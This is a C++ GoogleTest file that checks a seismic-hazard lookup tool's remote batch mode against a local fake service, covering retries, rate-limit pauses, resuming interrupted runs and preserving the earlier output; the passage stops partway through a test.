// tolvera-lookup --remote run as a subprocess against the fake hazard service: columns and
// order, which failures are asked again, how the service sets the pace (403, 429 and 503 with
// Retry-After), resuming (and the earlier output kept whole), the gap between requests, the
// progress line, and the window's lookup while a long run holds the table.

#include "sites/RemoteBatch.h"
#include "mesh/GetMeshArv.h"
#include "mesh/MeshTable.h"
#include "sites/ProgressText.h"
#include "sites/RemoteQuery.h"
#include "tests/mesh/TestTables.h"
#include "tests/support/CsvLine.h"
#include "tests/support/FakeHazardService.h"
#include "tests/support/GeoJsonReplies.h"
#include "tests/support/HazardCurveReplies.h"
#include "tests/support/PythonScript.h"
#include "tests/support/TempSettings.h"
#include "tests/support/ToolRun.h"

#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLocale>
#include <QProcess>
#include <QStandardPaths>
#include <QStringList>
#include <QTemporaryDir>
#include <algorithm>
#include <chrono>
#include <cmath>
#include <condition_variable>
#include <csignal>
#include <cstdlib>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <iconv.h>
#include <map>
#include <mutex>
#include <set>
#include <string>
#include <unistd.h>
#include <vector>

using TestSupport::FakeHazardService;
using TestSupport::FakeReply;
using TestSupport::RecordedRequest;

namespace {

using TestSupport::ToolRun;

// The tool's environment: no user's table (an empty data folder); English texts (LANG=C.UTF-8,
// no other locale variable).
QProcessEnvironment ToolEnvironment() {
    // One directory shared by the runs of this test process, made on the first call and removed
    // when the process ends. The path must exist while a tool runs, so it can't be a plain local.
    static QTemporaryDir data;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(QStringLiteral("XDG_DATA_HOME"), data.path());
    // These variables take precedence over LANG when the message language is chosen, so setting
    // LANG alone would leave a developer's own locale in force and the compared texts could
    // differ.
    for (const char* name : {"LC_ALL", "LC_MESSAGES", "LANGUAGE"})
        environment.remove(QString::fromLatin1(name));
    environment.insert(QStringLiteral("LANG"), QStringLiteral("C.UTF-8"));
    return environment;
}

ToolRun RunTool(const QStringList& arguments, const QString& program = TOLVERA_LOOKUP_PATH) {
    return TestSupport::RunToolProcess(program, arguments, ToolEnvironment());
}

// The version and the whole degrees of latitude of a request, from its target
// "/map/api/sstrct/V<n>/meshinfo.gml?position=<lon>,<lat>&epsg=4326" (version 0 for a target
// without one).
struct TAsked {
    int Version = 0;
    int Latitude = 0;
};

// Reads the version with atoi just after "/V", which stops at the next slash, and the latitude
// with atof after the first comma, which stops at "&". The latitude is rounded, halves away from
// zero: "position=140,35.5&epsg=4326" gives 36. Without a comma, npos + 1 wraps to 0 and the
// text's start reads as latitude 0.
TAsked Asked(const std::string& target) {
    TAsked asked;
    const std::size_t v = target.find("/V");
    asked.Version = v == std::string::npos ? 0 : std::atoi(target.c_str() + v + 2);
    const std::size_t comma = target.find(',');
    asked.Latitude = static_cast<int>(std::lround(std::atof(target.c_str() + comma + 1)));
    return asked;
}

// "3.31" for latitude 31 under version 3: every value tells where it came from, and is a factor
// the batch takes (from 0 to 10).
std::string ValueFor(int latitude, int version) {
    return std::to_string(version) + "." + std::to_string(latitude);
}

// The usual well-behaved service: the reply depends on nothing but the request's target. The
// lambda captures nothing, so it can be installed at any point of a test and answer several
// connections at once.
FakeHazardService::Handler Answering() {
    return [](const RecordedRequest& request) {
        const TAsked asked = Asked(request.target);
        return FakeReply::Ok(TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)));
    };
}

// Lines "<lat>,139.5" for the given whole latitudes.
QByteArray Sites(const std::vector<int>& latitudes) {
    // The longitude is the same in every row, so the latitude alone tells which row a request or a
    // value belongs to. The tests check values against it through ValueFor().
    QByteArray text = "lat,lon\n";
    for (const int lat : latitudes)
        text += QByteArray::number(lat) + ",139.5\n";
    return text;
}

// Splits at newlines. A final newline adds no empty line: "a\nb\n" and "a\nb" both give two lines,
// and an empty text gives none. A test that counts lines therefore doesn't notice a missing last
// newline; those that compare whole files do.
std::vector<std::string> Lines(const std::string& text) {
    std::vector<std::string> lines;
    std::size_t start = 0;
    while (start < text.size()) {
        const std::size_t stop = text.find('\n', start);
        // Without a further newline stop is npos, and substr cuts the huge count down to the rest
        // of the text.
        lines.push_back(text.substr(start, stop - start));
        if (stop == std::string::npos)
            break;
        start = stop + 1;
    }
    return lines;
}

std::vector<std::string> Fields(const std::string& line) {
    return TestSupport::CsvFields(line);
}

// Relies on error being the last column whatever versions and fields were asked for, so no index
// has to be worked out. The line must hold at least one field.
std::string ErrorColumn(const std::string& line) {
    return Fields(line).back();
}

// GoogleTest builds a new fixture for each test, so each starts with an empty folder and its own
// fake service with no recorded requests. Within one test the request count runs on over several
// tool runs until ClearRequests() is called, and some tests rely on that.
class RemoteBatch : public testing::Test {
protected:
    // A fatal failure here keeps the test body from running, so no test works with paths in a
    // folder that couldn't be made.
    void SetUp() override { ASSERT_TRUE(dir.isValid()); }
    QString File(const char* name) const { return dir.filePath(QString::fromLatin1(name)); }
    // Replaces any earlier content, and returns the full path for use as a tool argument. The file
    // is flushed and closed when the local QFile goes out of scope, so the tool started afterwards
    // reads all of it.
    QString Write(const char* name, const QByteArray& content) const {
        QFile file(File(name));
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(content);
        return file.fileName();
    }
    // A file that can't be opened reads as an empty text, the same as an empty file. The tests
    // therefore compare the result with a known non-empty text or count its lines.
    std::string Read(const char* name) const {
        QFile file(File(name));
        return file.open(QIODevice::ReadOnly) ? file.readAll().toStdString() : std::string();
    }
    // The arguments that the remote runs have in common, with the fake service's address given
    // outright and the extra options appended. Tests that need another service address, or none,
    // build their list by hand.
    QStringList Remote(const QString& input, QStringList more) const {
        QStringList arguments{
            "--csv",     input, "--remote", "--service", QString::fromStdString(service.BaseUrl()),
            "--backoff", "10"};
        return arguments + more;
    }

    QTemporaryDir dir;
    FakeHazardService service;
};

TEST_F(RemoteBatch, EveryVersionFilledInInputOrderWithSeveralConnectionsAndUnevenDelays) {
    std::vector<int> latitudes;
    for (int i = 0; i < 12; ++i)
        latitudes.push_back(i % 2 ? 44 - i : 21 + i); // not sorted either way
    service.SetHandler([](const RecordedRequest& request) {
        const TAsked asked = Asked(request.target);
        // Early lines answer late, so that later lines finish first.
        const int delay = (asked.Latitude * 37 + asked.Version * 11) % 60;
        return FakeReply::Ok(TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)))
            .WithDelay(std::chrono::milliseconds(delay));
    });
    const QString input = Write("sites.csv", Sites(latitudes));
    const ToolRun run =
        RunTool(Remote(input, {"--versions", "4,1,3,2", "--jobs", "4", "--gap", "0"}));
    ASSERT_EQ(run.Exit, 0) << run.Err;
    // Not a terminal: no progress line; the summary ends it.
    EXPECT_EQ(run.Err.find('\r'), std::string::npos) << run.Err;
    EXPECT_TRUE(run.Err.ends_with(
        "tolvera-lookup: rows read: 12, looked up: 12, failed: 0; written as UTF-8, LF\n"))
        << run.Err;

    const std::vector<std::string> lines = Lines(run.Out);
    ASSERT_EQ(lines.size(), latitudes.size() + 1);
    EXPECT_EQ(lines[0], "lat,lon,lat_used,lon_used,tokyo_lat,tokyo_lon,mesh_code,factor,jshis_v1,"
                        "jshis_v2,jshis_v3,jshis_v4,"
                        "status,error");
    for (std::size_t i = 0; i < latitudes.size(); ++i) {
        const std::vector<std::string> fields = Fields(lines[i + 1]);
        ASSERT_EQ(fields.size(), 14u) << lines[i + 1];
        EXPECT_EQ(fields[0], std::to_string(latitudes[i]));
        for (int version = 1; version <= 4; ++version)
            EXPECT_EQ(fields[7 + version], ValueFor(latitudes[i], version)) << lines[i + 1];
        EXPECT_EQ(fields[12], "ok");
        EXPECT_EQ(fields[13], "");
    }
    EXPECT_EQ(service.RequestCount(), latitudes.size() * 4);
    EXPECT_LE(service.ConnectionCount(), 4);
    EXPECT_GE(service.ConnectionCount(), 2); // the delays keep several connections busy
}

TEST_F(RemoteBatch, OneConnectionByDefaultKeptAlive) {
    service.SetHandler(Answering());
    const QString input = Write("sites.csv", Sites({30, 31, 32}));
    const ToolRun run = RunTool(Remote(input, {"--gap", "0"}));
    ASSERT_EQ(run.Exit, 0) << run.Err;
    // Three sites with two requests each: without --versions the tool asks for two versions, which
    // show up as 1 and 2 in the next test.
    EXPECT_EQ(service.RequestCount(), 6u);
    EXPECT_EQ(service.ConnectionCount(), 1);
}

TEST_F(RemoteBatch, TheLocalColumnsAreTheLocalBatchs) {
    service.SetHandler(Answering());
    const QString input = Write("sites.csv", "lat,lon\n31,139.5\n\"35.5\",140\n1e400,3\n");
    const ToolRun remote = RunTool(Remote(input, {"--gap", "0"}));
    const ToolRun local = RunTool({"--csv", input});
    EXPECT_EQ(remote.Exit, 1);
    EXPECT_EQ(local.Exit, 1);
    const std::vector<std::string> remoteLines = Lines(remote.Out);
    const std::vector<std::string> localLines = Lines(local.Out);
    ASSERT_EQ(remoteLines.size(), 4u);
    ASSERT_EQ(localLines.size(), 4u);
    for (std::size_t i = 0; i < remoteLines.size(); ++i) {
        std::vector<std::string> fields = Fields(remoteLines[i]);
        ASSERT_EQ(fields.size(), 12u);
        fields.erase(fields.begin() + 8, fields.begin() + 10); // the two service columns
        EXPECT_EQ(fields, Fields(localLines[i]));
    }
    EXPECT_EQ(Fields(remoteLines[1])[8], "1.31");
    EXPECT_EQ(Fields(remoteLines[2])[9], "2.36"); // 35.5 rounds to 36 in Asked()
}

TEST_F(RemoteBatch, TheWindowsServiceSettingUnlessOverridden) {
    service.SetHandler(Answering());
    TestSupport::TempSettings settings(service.BaseUrl());
    const QString input = Write("sites.csv", Sites({30}));
    const ToolRun run = RunTool({"--csv", input, "--remote", "--versions", "3"});
    ASSERT_EQ(run.Exit, 0) << run.Err;
    EXPECT_EQ(Fields(Lines(run.Out)[1])[8], "3.30");
    ASSERT_EQ(service.RequestCount(), 1u);
    EXPECT_EQ(service.Requests()[0].target,
              "/map/api/sstrct/V3/meshinfo.gml?position=139.5,30&epsg=4326");
}

TEST_F(RemoteBatch, PositionsOutsideJapanOrUnreadableAreNotAsked) {
    service.SetHandler(Answering());
    const QString input = Write("sites.csv", "lat,lon\n19.5,139.5\n30,154.5\nx,139\n46,154\n");
    const ToolRun run = RunTool(Remote(input, {"--versions", "1", "--gap", "0"}));
    EXPECT_EQ(run.Exit, 1) << run.Err;
    const std::vector<std::string> lines = Lines(run.Out);
    ASSERT_EQ(lines.size(), 5u);
    for (int i = 1; i <= 3; ++i) {
        EXPECT_EQ(Fields(lines[i])[8], "") << lines[i];
        EXPECT_EQ(Fields(lines[i])[9], "error") << lines[i];
    }
    EXPECT_EQ(Fields(lines[4])[8], "1.46"); // both ends included, as in the window
    ASSERT_EQ(service.RequestCount(), 1u);
}

// One reply sequence of the service and what a run over a single site must make of it: how often
// the service is asked, the exit code, and the value, status and error of the row.
struct RetryCase {
    const char* Name;
    std::vector<FakeReply> Replies; // queued; anything after them is answered
    // Handed over as --tries. The first request counts too: with 3 tries and 503 each time the
    // service sees three requests, not four.
    int Tries;
    // The number of requests the service must have recorded, which is what shows whether a reply
    // was asked again.
    std::size_t Requests;
    int Exit;
    std::string Value;
    std::string Status;
    std::string Error; // the error column's start, or (after "...") a part of it
};

// The error column names the column and the service's status in full.
TEST_F(RemoteBatch, OnlyUnavailableTimedOutAndBrokenRequestsAreAskedAgain) {
    const std::vector<RetryCase> cases = {
        {"503 then an answer",
         {FakeReply::Status(503, "Service Unavailable")},
         4,
         2,
         0,
         "1.30",
         "ok",
         ""},
        {"429 then an answer",
         {FakeReply::Status(429, "Too Many Requests")},
         4,
         2,
         0,
         "1.30",
         "ok",
         ""},
        {"connection closed, then an answer", {FakeReply::NoReply()}, 4, 2, 0, "1.30", "ok", ""},
        {"reset mid-body, then an answer",
         {FakeReply::ResetMidBody(TestSupport::MeshInfoBody("9.99"), 10)},
         4,
         2,
         0,
         "1.30",
         "ok",
         ""},
        {"503 every time",
         {FakeReply::Status(503, "Service Unavailable"),
          FakeReply::Status(503, "Service Unavailable"),
          FakeReply::Status(503, "Service Unavailable")},
         3,
         3,
         5,
         "",
         "unanswered",
         "jshis_v1: no answer after 3 tries: ...503 Service Unavailable"},
        // Over the sea: no data, and (the only request of the run) a run the service knew nothing
        // of, which a wrong service address gives too.
        {"404 over the sea",
         {FakeReply::Status(404, "Not Found")},
         4,
         1,
         6,
         "",
         "no_data",
         "jshis_v1: the service has no data at this position (404)"},
        {"500",
         {FakeReply::Status(500, "Internal Server Error")},
         4,
         1,
         5,
         "",
         "unanswered",
         "jshis_v1: ...status 500 Internal Server Error"},
        {"a redirect",
         {FakeReply::Redirect(302, "http://127.0.0.1:1/")},
         4,
         1,
         5,
         "",
         "unanswered",
         "jshis_v1: ...status 302 Found (to http://127.0.0.1:1/)"},
        {"403",
         {FakeReply::Status(403, "Forbidden")},
         4,
         1,
         5,
         "",
         "unanswered",
         "jshis_v1: ...status 403 Forbidden"},
    };
    const QString input = Write("sites.csv", Sites({30}));
    for (const RetryCase& c : cases) {
        SCOPED_TRACE(c.Name);
        service.ClearRequests();
        service.SetHandler(Answering());
        for (const FakeReply& reply : c.Replies)
            service.QueueReply(reply);
        const ToolRun run = RunTool(
            Remote(input, {"--versions", "1", "--gap", "0", "--tries", QString::number(c.Tries)}));
        EXPECT_EQ(run.Exit, c.Exit) << run.Err;
        EXPECT_EQ(service.RequestCount(), c.Requests);
        const std::vector<std::string> lines = Lines(run.Out);
        ASSERT_EQ(lines.size(), 2u);
        const std::string error = ErrorColumn(lines[1]);
        const std::vector<std::string> fields = Fields(lines[1]);
        EXPECT_EQ(fields[8], c.Value);
        EXPECT_EQ(fields[9], c.Status);
        const std::size_t part = c.Error.find("...");
        if (part == std::string::npos) {
            EXPECT_EQ(error, c.Error) << lines[1];
        } else {
            EXPECT_EQ(error.substr(0, part), c.Error.substr(0, part)) << lines[1];
            EXPECT_NE(error.find(c.Error.substr(part + 3)), std::string::npos) << lines[1];
        }
    }
}

TEST_F(RemoteBatch, RefusedConnectionsAreTriedTheSetNumberOfTimes) {
    const QString input = Write("sites.csv", Sites({30}));
    // An address on which nothing listens, so each connection attempt is refused at once. The
    // arguments are written out because Remote() would name the fixture's own service.
    const QString nobody =
        QStringLiteral("http://127.0.0.1:%1").arg(FakeHazardService::UnusedPort());
    const ToolRun run = RunTool({"--csv", input, "--remote", "--service", nobody, "--versions", "2",
                                 "--tries", "3", "--backoff", "1"});
    EXPECT_EQ(run.Exit, 5);
    // The message names the column of the version asked for, here 2, and counts the first try
    // among the three.
    EXPECT_NE(run.Out.find("jshis_v2: no answer after 3 tries"), std::string::npos) << run.Out;
    EXPECT_NE(run.Out.find(",unanswered,"), std::string::npos) << run.Out;
}

TEST_F(RemoteBatch, ResumeAsksOnlyForWhatIsMissing) {
    const std::vector<int> latitudes = {30, 31, 32, 33, 34};
    const QString input = Write("sites.csv", Sites(latitudes));
    // A first run in which the service is down for two lines.
    service.SetHandler([](const RecordedRequest& request) {
        const TAsked asked = Asked(request.target);
        if (asked.Latitude == 31 || asked.Latitude == 33)
            return FakeReply::Status(503, "Service Unavailable");
        return FakeReply::Ok(TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)));
    });
    const ToolRun first =
        RunTool(Remote(input, {"--gap", "0", "--tries", "1", "-o", File("out.csv")}));
    ASSERT_EQ(first.Exit, 5) << first.Err;
    EXPECT_NE(first.Err.find("not answered by the service: 2"), std::string::npos) << first.Err;

    // What a run that is whole from the start writes.
    service.SetHandler(Answering());
    const ToolRun whole = RunTool(Remote(input, {"--gap", "0"}));
    ASSERT_EQ(whole.Exit, 0) << whole.Err;

    service.ClearRequests();
    const ToolRun resumed = RunTool(Remote(input, {"--gap", "0", "--resume", File("out.csv")}));
    ASSERT_EQ(resumed.Exit, 0) << resumed.Err;
    EXPECT_EQ(resumed.Out, "");
    EXPECT_EQ(Read("out.csv"), whole.Out);
    std::vector<int> asked;
    for (const RecordedRequest& request : service.Requests())
        asked.push_back(Asked(request.target).Latitude);
    std::sort(asked.begin(), asked.end());
    EXPECT_EQ(asked, (std::vector<int>{31, 31, 33, 33}));
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files), (QStringList{"out.csv", "sites.csv"}))
        << "a part file left behind";

    // Nothing is missing any more: nothing is asked.
    service.ClearRequests();
    const ToolRun again = RunTool(Remote(input, {"--gap", "0", "--resume", File("out.csv")}));
    EXPECT_EQ(again.Exit, 0) << again.Err;
    EXPECT_EQ(service.RequestCount(), 0u);
    EXPECT_EQ(Read("out.csv"), whole.Out);
}

TEST_F(RemoteBatch, ResumeAsksAgainForLinesCutShortOrChanged) {
    service.SetHandler(Answering());
    const QString input = Write("sites.csv", Sites({30, 31, 32}));
    const ToolRun whole = RunTool(Remote(input, {"--gap", "0"}));
    ASSERT_EQ(whole.Exit, 0) << whole.Err;
    const std::vector<std::string> lines = Lines(whole.Out);

    struct Case {
        const char* Name;
        std::string Previous;
        std::vector<int> Asked;
    };
    const std::vector<Case> cases = {
        {"the last line cut short",
         lines[0] + "\n" + lines[1] + "\n" + lines[2] + "\n" +
             lines[3].substr(0, lines[3].size() - 1),
         {32, 32}},
        {"a line for another position",
         lines[0] + "\n" + lines[1] + "\n" + lines[3] + "\n" + lines[3] + "\n",
         {31, 31}},
        {"other columns",
         "lat,lon,lat_used,lon_used,tokyo_lat,tokyo_lon,mesh_code,factor,jshis_v1,jshis_v2,error\n",
         {30, 30, 31, 31, 32, 32}},
        {"no earlier output", "", {30, 30, 31, 31, 32, 32}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.Name);
        if (c.Previous.empty())
            QFile::remove(File("out.csv"));
        else
            Write("out.csv", QByteArray::fromStdString(c.Previous));
        service.ClearRequests();
        const ToolRun run = RunTool(Remote(input, {"--gap", "0", "--resume", File("out.csv")}));
        EXPECT_EQ(run.Exit, 0) << run.Err;
        EXPECT_EQ(Read("out.csv"), whole.Out);
        std::vector<int> asked;
        for (const RecordedRequest& request : service.Requests())
            asked.push_back(Asked(request.target).Latitude);
        std::sort(asked.begin(), asked.end());
        EXPECT_EQ(asked, c.Asked);
    }
}

TEST_F(RemoteBatch, AStoppedRunWritesEveryLineAndResumes) {
    service.SetHandler([](const RecordedRequest& request) {
        const TAsked asked = Asked(request.target);
        return FakeReply::Ok(TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)))
            .WithDelay(std::chrono::milliseconds(100));
    });
    const QString input = Write("sites.csv", Sites({30, 31, 32, 33, 34, 35, 36, 37}));
    QProcess process;
    process.setProcessEnvironment(ToolEnvironment());
    process.start(TOLVERA_LOOKUP_PATH,
                  Remote(input, {"--versions", "1", "--gap", "0", "-o", File("out.csv")}));
    ASSERT_TRUE(process.waitForStarted());
    for (int wait = 0; wait < 500 && service.RequestCount() < 2; ++wait)
        process.waitForFinished(10);
    process.terminate(); // SIGTERM
    ASSERT_TRUE(process.waitForFinished(30000));
    EXPECT_EQ(process.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(process.exitCode(), 5);
    const std::size_t askedFirst = service.RequestCount();
    EXPECT_LT(askedFirst, 8u);
    const std::string stopped = Read("out.csv");
    EXPECT_EQ(Lines(stopped).size(), 9u);
    EXPECT_NE(stopped.find(",unanswered,\"jshis_v1: not asked, the run was stopped\""),
              std::string::npos);

    const ToolRun resumed =
        RunTool(Remote(input, {"--versions", "1", "--gap", "0", "--resume", File("out.csv")}));
    ASSERT_EQ(resumed.Exit, 0) << resumed.Err;
    EXPECT_EQ(service.RequestCount(), 8u);
    const std::vector<std::string> lines = Lines(Read("out.csv"));
    ASSERT_EQ(lines.size(), 9u);
    for (int i = 0; i < 8; ++i)
        EXPECT_EQ(Fields(lines[i + 1])[8], ValueFor(30 + i, 1));
}

// 403 is the service's "requests exceeded the upper limits of normal": the run asks nothing more,
// writes every row (the rest "not asked"), says why and ends with 5; a later --resume asks the
// rest.
TEST_F(RemoteBatch, ARefusalStopsTheRunResumably) {
    // Both connections' first requests are out; the refusal arrives before the other's answer.
    std::mutex mutex;
    std::condition_variable bothIn;
    int arrivals = 0;
    service.SetHandler([&](const RecordedRequest& request) {
        std::unique_lock lock(mutex);
        const int arrival = ++arrivals;
        bothIn.notify_all();
        if (arrival == 1 &&
            bothIn.wait_for(lock, std::chrono::seconds(10), [&] { return arrivals >= 2; }))
            return FakeReply::Status(403, "Forbidden");
        const TAsked asked = Asked(request.target);
        return FakeReply::Ok(TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)))
            .WithDelay(std::chrono::milliseconds(arrival == 2 ? 300 : 0));
    });
    const QString input = Write("sites.csv", Sites({30, 31, 32, 33, 34}));
    const ToolRun run = RunTool(
        Remote(input, {"--versions", "1,2", "--gap", "0", "--jobs", "2", "-o", File("out.csv")}));
    EXPECT_EQ(run.Exit, 5);
    EXPECT_EQ(service.RequestCount(), 2u);
    EXPECT_NE(run.Err.find("403 Forbidden"), std::string::npos) << run.Err;
    EXPECT_NE(run.Err.find("--resume"), std::string::npos) << run.Err;
    const std::vector<std::string> lines = Lines(Read("out.csv"));
    ASSERT_EQ(lines.size(), 6u);
    // The row asked first: one value refused (whichever connection got the refusal), one given.
    const std::string refused = Fields(lines[1])[11];
    EXPECT_TRUE(refused == "jshis_v1: HTTP request failed: status 403 Forbidden" ||
                refused == "jshis_v2: HTTP request failed: status 403 Forbidden")
        << refused;
    for (std::size_t i = 1; i < lines.size(); ++i) {
        const std::vector<std::string> fields = Fields(lines[i]);
        EXPECT_EQ(fields[10], "unanswered") << lines[i];
        if (i > 1) {
            EXPECT_EQ(fields[11], "jshis_v1: not asked, the service refused further requests; "
                                  "jshis_v2: not asked, the service refused further requests");
        }
    }

    service.ClearRequests();
    service.SetHandler(Answering());
    const ToolRun resumed =
        RunTool(Remote(input, {"--versions", "1,2", "--gap", "0", "--resume", File("out.csv")}));
    EXPECT_EQ(resumed.Exit, 0) << resumed.Err;
    EXPECT_EQ(service.RequestCount(), 10u);
    for (const std::string& line : Lines(Read("out.csv")))
        EXPECT_EQ(line.find("unanswered"), std::string::npos) << line;
}

// 429 and 503 with Retry-After (seconds or an HTTP date): every connection waits as long as asked
// (longer than the backoff of a retry) before its next request, and the value comes after the
// wait. The first requests of both connections are answered so once both have arrived, so that
// no request is on its way during the wait.
TEST_F(RemoteBatch, RetryAfterPausesEveryConnection) {
    using std::chrono::milliseconds;
    const struct {
        int Status;
        std::string RetryAfter; // empty: an HTTP date three seconds ahead
        milliseconds Wait;      // at least (an HTTP date counts whole seconds)
    } cases[] = {{429, "1", milliseconds(1000)},
                 {503, "2", milliseconds(2000)},
                 {503, "", milliseconds(1500)}};
    const QString input = Write("sites.csv", Sites({30, 31, 32}));
    for (auto c : cases) {
        if (c.RetryAfter.empty())
            c.RetryAfter = QLocale::c()
                               .toString(QDateTime::currentDateTimeUtc().addSecs(3),
                                         "ddd, dd MMM yyyy hh:mm:ss 'GMT'")
                               .toStdString();
        SCOPED_TRACE(std::to_string(c.Status) + " " + c.RetryAfter);
        std::mutex mutex;
        std::condition_variable bothIn;
        std::vector<std::chrono::steady_clock::time_point> arrivals;
        service.ClearRequests();
        service.SetHandler([&](const RecordedRequest& request) {
            std::unique_lock lock(mutex);
            arrivals.push_back(std::chrono::steady_clock::now());
            bothIn.notify_all();
            if (arrivals.size() <= 2 && bothIn.wait_for(lock, std::chrono::seconds(10),
                                                        [&] { return arrivals.size() >= 2; }))
                return FakeReply::Status(c.Status, c.Status == 429 ? "Too Many Requests"
                                                                   : "Service Unavailable")
                    .WithHeader("Retry-After", c.RetryAfter);
            const TAsked asked = Asked(request.target);
            return FakeReply::Ok(
                TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)));
        });
        const ToolRun run =
            RunTool(Remote(input, {"--versions", "1", "--gap", "0", "--jobs", "2"}));
        EXPECT_EQ(run.Exit, 0) << run.Err;
        EXPECT_NE(run.Err.find("wait"), std::string::npos) << run.Err;
        const std::vector<std::string> lines = Lines(run.Out);
        ASSERT_EQ(lines.size(), 4u);
        for (std::size_t i = 1; i < lines.size(); ++i)
            EXPECT_EQ(Fields(lines[i])[8], ValueFor(29 + static_cast<int>(i), 1));
        std::lock_guard lock(mutex);
        ASSERT_EQ(arrivals.size(), 5u);
        std::sort(arrivals.begin(), arrivals.end());
        for (std::size_t i = 2; i < arrivals.size(); ++i)
            EXPECT_GE(arrivals[i] - arrivals[1], c.Wait) << "request " << i;
    }
}

// A wait beyond the tool's bound is taken as a refusal, not waited for.
TEST_F(RemoteBatch, ARetryAfterBeyondTheBoundStopsTheRun) {
    service.SetHandler(Answering());
    service.QueueReply(
        FakeReply::Status(429, "Too Many Requests").WithHeader("Retry-After", "86400"));
    const QString input = Write("sites.csv", Sites({30, 31}));
    const ToolRun run = RunTool(Remote(input, {"--versions", "1", "--gap", "0"}));
    EXPECT_EQ(run.Exit, 5);
    EXPECT_EQ(service.RequestCount(), 1u);
    EXPECT_NE(run.Err.find("86400"), std::string::npos) << run.Err;
    const std::vector<std::string> lines = Lines(run.Out);
    ASSERT_EQ(lines.size(), 3u);
    EXPECT_EQ(Fields(lines[2])[9], "unanswered");
}

// The table's lock is held only while the batch reads it: the window's 取得 (its lookup step)
// works while a long remote run is going.
TEST_F(RemoteBatch, TheWindowLooksUpWhileARemoteRunGoes) {
    QLocale::setDefault(QLocale::c());
    const QString table = File("500Mesh.dat");
    // The table stores the factor as a whole number of ten-thousandths: 12345 for this mesh code
    // must come out of the lookup below as "1.2345".
    ASSERT_TRUE(TestTables::WriteTable(table, TolveraUnit::FullTableSize, {{533945252, 12345}}));
    service.SetHandler([](const RecordedRequest& request) {
        const TAsked asked = Asked(request.target);
        return FakeReply::Ok(TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)))
            .WithDelay(std::chrono::milliseconds(200));
    });
    // Six rows with two versions at 200 ms each keep the run busy for at least 2.4 seconds on its
    // single connection, long enough for the lookup to fall inside it.
    const QString input = Write("sites.csv", Sites({30, 31, 32, 33, 34, 35}));
    QProcess process;
    process.setProcessEnvironment(ToolEnvironment());
    process.start(TOLVERA_LOOKUP_PATH,
                  Remote(input, {"--gap", "0", "--table", table, "-o", File("out.csv")}));
    ASSERT_TRUE(process.waitForStarted());
    // Once requests are arriving, the tool is past reading the table. This waits up to about ten
    // seconds for the second one.
    for (int wait = 0; wait < 1000 && service.RequestCount() < 2; ++wait)
        process.waitForFinished(10);
    // Without this check the test would also pass if the run had already ended, and would then
    // show nothing about the lock.
    ASSERT_EQ(process.state(), QProcess::Running) << "the run ended before the window looked up";
    QString code, factor;
    // The lookup runs in the test's own process on the same table file the tool was given. It
    // hands its results to the two callbacks, so code and factor stay empty if it gives none.
    EXPECT_NO_THROW(TolveraUnit::GetMeshArvCore(
        table, QStringLiteral("35.6895"), QStringLiteral("139.6917"),
        [&](const QString& c) { code = c; }, [&](const QString& f) { factor = f; }));
    EXPECT_EQ(code, QStringLiteral("533945252"));
    EXPECT_EQ(factor, QStringLiteral("1.2345"));
    ASSERT_TRUE(process.waitForFinished(60000));
    EXPECT_EQ(process.exitCode(), 0) << process.readAllStandardError().toStdString();
}

// --resume replaces OUT only with a whole new output: a run killed outright, or one whose writing
// fails, leaves OUT byte for byte as it was.
TEST_F(RemoteBatch, AResumedRunThatDiesLeavesTheEarlierOutputAsItWas) {
    std::vector<int> latitudes;
    // The latitudes run from 21 to 45 and then begin again at 21 for row 26, so fifteen positions
    // occur twice and the rows can't be told apart by position alone.
    for (int i = 0; i < 40; ++i)
        latitudes.push_back(21 + i % 25);
    const QString input = Write("sites.csv", Sites(latitudes));
    // With a single try and nothing but 503, every row of the earlier output is unanswered. The
    // resumed runs below therefore have all their work still to do and can be interrupted in the
    // middle.
    service.SetDefaultReply(FakeReply::Status(503, "Service Unavailable"));
    const ToolRun first = RunTool(
        Remote(input, {"--versions", "1", "--gap", "0", "--tries", "1", "-o", File("out.csv")}));
    ASSERT_EQ(first.Exit, 5) << first.Err;
    const std::string earlier = Read("out.csv");
    ASSERT_GT(earlier.size(), 4096u);
    service.SetHandler([](const RecordedRequest& request) {
        const TAsked asked = Asked(request.target);
        return FakeReply::Ok(TestSupport::MeshInfoBody(ValueFor(asked.Latitude, asked.Version)))
            .WithDelay(std::chrono::milliseconds(50));
    });
    // The same command serves three times: killed, unable to write, and at last left to finish.
    // The first two must leave the file as it is, so each starts from the same earlier output.
    const QStringList resume =
        Remote(input, {"--versions", "1", "--gap", "0", "--resume", File("out.csv")});

    // Killed (SIGKILL: no handler runs) in the middle of the run.
    {
        // The wait below counts up to ten, so the requests of the first run must not be included.
        service.ClearRequests();
        QProcess process;
        process.setProcessEnvironment(ToolEnvironment());
        process.start(TOLVERA_LOOKUP_PATH, resume);
        ASSERT_TRUE(process.waitForStarted());
        for (int wait = 0; wait < 1000 && service.RequestCount() < 10; ++wait)
            process.waitForFinished(10);
        // A run that had already finished would have replaced the file, and the comparison would
        // no longer be about a killed one.
        ASSERT_EQ(process.state(), QProcess::Running);
        ::kill(static_cast<pid_t>(process.processId()), SIGKILL);
        ASSERT_TRUE(process.waitForFinished(30000));
        EXPECT_EQ(Read("out.csv"), earlier) << "the killed run changed its earlier output";
    }
    // Writing fails part of the way (a file size limit of 2 KiB; the output is larger).
    {
        // Ignoring XFSZ makes a write beyond the limit fail with an error instead of killing the
        // process; both the ignored signal and the limit carry over through exec. bash takes the
        // first word after the script as $0, here the tool's path, and the resume arguments as
        // "$@". As exec replaces the shell, the exit code is the tool's own.
        QStringList arguments{"-c", "trap '' XFSZ; ulimit -f 2; exec \"$0\" \"$@\"",
                              TOLVERA_LOOKUP_PATH};
        const ToolRun run = RunTool(arguments + resume, QStringLiteral("/bin/bash"));
        // Exit code 4 stands for output that couldn't be written, apart from 5 for an incomplete
        // answer from the service.
